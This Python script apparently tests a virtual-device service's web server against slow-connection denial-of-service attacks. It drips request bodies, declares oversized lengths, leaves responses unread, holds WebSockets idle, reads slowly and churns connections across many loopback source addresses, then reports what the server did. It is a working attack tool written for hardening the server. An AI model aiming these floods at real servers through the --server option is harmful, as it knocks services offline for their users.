# A hostile client of the virtual-device service's web server: many
# connections from a few loopback addresses that hold their places while
# moving as little as they can. A connection the server ends (or resets) is
# opened again at once, as an attacker would.
#   login:       64 Logins whose 64 KiB bodies come one byte a second
#                (from 2 addresses, 127.0.2.x, unless told).
#   discard:     256 GET /VirtualDevice/List announcing 4,000,000 bytes, which
#                no operation takes, sent one byte a second (8 addresses,
#                127.0.3.x).
#   grace:       64 Logins announcing 64 KiB bodies and sending none, each
#                connection opened again every 1.8 s, inside the 2 s a body
#                has before it must keep pace (8 addresses, 127.0.4.x).
#   edge:        64 Logins whose 64 KiB bodies come at 16.5 KiB a second, just
#                over the pace a body must keep, one after another
#                (8 addresses, 127.0.5.x).
#   readers:     256 GET /large.bin (a large file in the server's working
#                folder) whose answers are never read (8 addresses, 127.0.6.x).
#   websockets:  256 status WebSockets of one login (the administrator's,
#                --password), held open and silent: they never read, so they
#                answer no ping either (8 addresses, 127.0.7.x). With --pong
#                they answer pings and nothing else; --logins spreads them
#                over that many logins.
#   slowreaders: 256 GET /large.bin read at 4 KB a second (8 addresses,
#                127.0.8.x).
#   churn:       the slow readers, and --churn-rate new connections a second
#                (200 unless told), each from the next of a pool of --pool
#                addresses (127.9.x.y; 260 unless told), each a slow reader
#                too; here no connection is opened again: each is held until
#                the server ends it, and the new ones keep coming.
# Prints "attacking" once every connection has been opened and has sent its
# header, runs for the seconds given, then prints what the server did.
# Usage: slow_body_attack.py PORT KIND SECONDS [ADDRESSES] [--count N]
#            [--password TEXT] [--logins N] [--pong] [--server ADDRESS]
#            [--source ADDRESS | --prefix START] [--pool N] [--churn-rate N]
# --prefix puts the connections on START1, START2 and on, in place of the
# kind's own loopback addresses.
import argparse
import collections
import hashlib
import http.client
import json
import resource
import select
import socket
import struct
import sys
import time

LOGIN = (b"POST /Device/Login HTTP/1.1\r\nHost: 127.0.0.1\r\n"
         b"Content-Type: application/json\r\nContent-Length: 65536\r\n\r\n")
LARGE = b"GET /large.bin HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
# Reads: None never, ALL whatever comes, a number that many bytes a second.
ALL = -1
SLOW_READ = 4096
Kind = collections.namedtuple("Kind", "prefix addresses count head rate reopen_after read")
KINDS = {
    "login": Kind("127.0.2.", 2, 64, LOGIN, 1, None, ALL),
    "discard": Kind("127.0.3.", 8, 256, b"GET /VirtualDevice/List HTTP/1.1\r\nHost: 127.0.0.1\r\n"
                    b"Content-Length: 4000000\r\n\r\n", 1, None, ALL),
    "grace": Kind("127.0.4.", 8, 64, LOGIN, None, 1.8, ALL),
    "edge": Kind("127.0.5.", 8, 64, LOGIN, 16896, None, ALL),
    "readers": Kind("127.0.6.", 8, 256, LARGE, None, None, None),
    "websockets": Kind("127.0.7.", 8, 256, None, None, None, None),
    "slowreaders": Kind("127.0.8.", 8, 256, LARGE, None, None, SLOW_READ),
    "churn": Kind("127.0.8.", 8, 256, LARGE, None, None, SLOW_READ),
}
BODY = 65536
TICK = 0.1
TCP_CLOSE = 7
TCP_CLOSE_WAIT = 8


def ended_by_server(s):
    # The first byte of TCP_INFO is the connection's state: reset, or closed
    # by the server while this end still holds it.
    state = struct.unpack("B", s.getsockopt(socket.IPPROTO_TCP, socket.TCP_INFO, 1))[0]
    return state in (TCP_CLOSE, TCP_CLOSE_WAIT)


def log_in(server, port, source, password):
    digest = hashlib.md5(password.encode()).hexdigest().upper()
    connection = http.client.HTTPConnection(server, port, timeout=10, source_address=(source, 0))
    connection.request("POST", "/Device/Login", json.dumps({"UserName": "admin", "Password": digest}),
                       {"Content-Type": "application/json"})
    answer = connection.getresponse()
    token = json.loads(answer.read() or b"{}").get("Token", "")
    connection.close()
    if answer.status != 200 or not token:
        sys.exit("no login: status %d" % answer.status)
    return token


def upgrade(server, token):
    return ("GET /Device/StatusMonitor?Token=%s HTTP/1.1\r\nHost: %s\r\nUpgrade: websocket\r\n"
            "Connection: Upgrade\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\n"
            "Sec-WebSocket-Version: 13\r\n\r\n" % (token, server)).encode()


class Pongs:
    """Answers the pings of one WebSocket and reads nothing else into it."""

    def __init__(self):
        self.data = b""
        self.upgraded = False

    def take(self, s, data):
        self.data += data
        if not self.upgraded:
            end = self.data.find(b"\r\n\r\n")
            if end < 0:
                return True
            self.upgraded = True
            self.data = self.data[end + 4:]
        while len(self.data) >= 2:
            opcode, length = self.data[0] & 0x0F, self.data[1] & 0x7F
            header = 2 + {126: 2, 127: 8}.get(length, 0)
            if len(self.data) < header:
                break
            if length == 126:
                length = struct.unpack(">H", self.data[2:4])[0]
            elif length == 127:
                length = struct.unpack(">Q", self.data[2:10])[0]
            if len(self.data) < header + length:
                break
            payload = self.data[header:header + length]
            self.data = self.data[header + length:]
            if opcode == 0x8:
                return False
            if opcode == 0x9:
                # A pong masked with a key of zeros carries the ping's payload as it came.
                s.sendall(bytes([0x8A, 0x80 | len(payload)]) + b"\0\0\0\0" + payload)
        return True


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("port", type=int)
    parser.add_argument("kind", choices=sorted(KINDS))
    parser.add_argument("seconds", type=float)
    parser.add_argument("addresses", type=int, nargs="?", default=0)
    parser.add_argument("--count", type=int)
    parser.add_argument("--password")
    parser.add_argument("--logins", type=int, default=1)
    parser.add_argument("--pong", action="store_true")
    parser.add_argument("--server", default="127.0.0.1")
    parser.add_argument("--source", help="the one address every connection comes from")
    parser.add_argument("--prefix", help="the start of the addresses the connections come from")
    parser.add_argument("--pool", type=int, default=260)
    parser.add_argument("--churn-rate", type=int, default=200)
    options = parser.parse_args()

    kind = KINDS[options.kind]
    addresses = options.addresses or kind.addresses
    count = options.count or kind.count
    read = ALL if options.pong else kind.read
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))

    def source_of(i):
        return options.source or (options.prefix or kind.prefix) + str(1 + i % addresses)

    heads = [kind.head] * count
    if options.kind == "websockets":
        tokens = [log_in(options.server, options.port, source_of(i), options.password)
                  for i in range(options.logins)]
        heads = [upgrade(options.server, tokens[i % options.logins]) for i in range(count)]

    # Every connection held, by key: its socket, source, head, when opened,
    # bytes sent and read, and its ping answerer.
    held = {}
    statuses = collections.Counter()
    opened = 0
    ended = 0

    def connect(key, source, head):
        nonlocal opened
        s = socket.socket()
        try:
            s.bind((source, 0))
            s.settimeout(2)
            s.connect((options.server, options.port))
            s.sendall(head)
            s.setblocking(False)
        except OSError:
            s.close()
            return False
        opened += 1
        held[key] = {"socket": s, "source": source, "head": head, "opened": time.monotonic(),
                     "sent": 0, "read": 0, "pongs": Pongs() if options.pong else None}
        return True

    def end(key, by_server=True):
        nonlocal ended
        held.pop(key)["socket"].close()
        ended += by_server

    for i in range(count):
        connect(i, source_of(i), heads[i])
    print("attacking", flush=True)
    start = time.monotonic()
    stop = start + options.seconds
    churned = 0

    def pause(seconds):
        # The new connections of a churn come evenly, not in bursts.
        nonlocal churned
        until = time.monotonic() + seconds
        while options.kind == "churn" and time.monotonic() < until:
            while churned < (time.monotonic() - start) * options.churn_rate:
                n = churned % options.pool
                connect(("churn", churned), "127.9.%d.%d" % (n // 250, 1 + n % 250), LARGE)
                churned += 1
            time.sleep(min(1 / options.churn_rate, max(0, until - time.monotonic())))
        time.sleep(max(0, until - time.monotonic()))

    while time.monotonic() < stop:
        now = time.monotonic()
        for i in range(count):
            if i not in held and options.kind != "churn":
                connect(i, source_of(i), heads[i])
        for key, c in list(held.items()):
            s = c["socket"]
            if kind.reopen_after and now - c["opened"] >= kind.reopen_after:
                end(key, by_server=False)
                if not connect(key, c["source"], c["head"]):
                    continue
            elif read != ALL and ended_by_server(s):
                # What had come before the end may still wait to be read.
                end(key)
            elif kind.rate is not None:
                # Whole seconds at one byte a second, else the rate's bytes so far.
                due = min(BODY, int((now - c["opened"]) * kind.rate))
                if due > c["sent"]:
                    try:
                        c["sent"] += s.send(b"x" * (due - c["sent"]))
                    except BlockingIOError:
                        pass
                    except OSError:
                        end(key)
            elif read is not None and read != ALL:
                due = int((now - c["opened"]) * read) - c["read"]
                if due > 0:
                    try:
                        data = s.recv(min(due, 65536))
                    except BlockingIOError:
                        continue
                    except OSError:
                        data = b""
                    if not data:
                        end(key)
                    else:
                        c["read"] += len(data)
        if read != ALL:
            pause(TICK)
            continue
        sockets = {c["socket"]: key for key, c in held.items()}
        for s in select.select(list(sockets), [], [], TICK)[0] if sockets else []:
            key = sockets[s]
            try:
                data = s.recv(65536)
            except OSError:
                data = b""
            if data.startswith(b"HTTP/1.1 "):
                statuses[data[9:12].decode()] += 1
            pongs = held[key]["pongs"]
            if not data or (pongs and not pongs.take(s, data)):
                end(key)
            elif options.kind == "edge" and data.startswith(b"HTTP/1.1 "):
                # The next body comes on a new connection.
                end(key, by_server=False)
    print("opened", opened, "ended by the server", ended, "answers",
          " ".join("%s:%d" % item for item in sorted(statuses.items())), flush=True)


main()
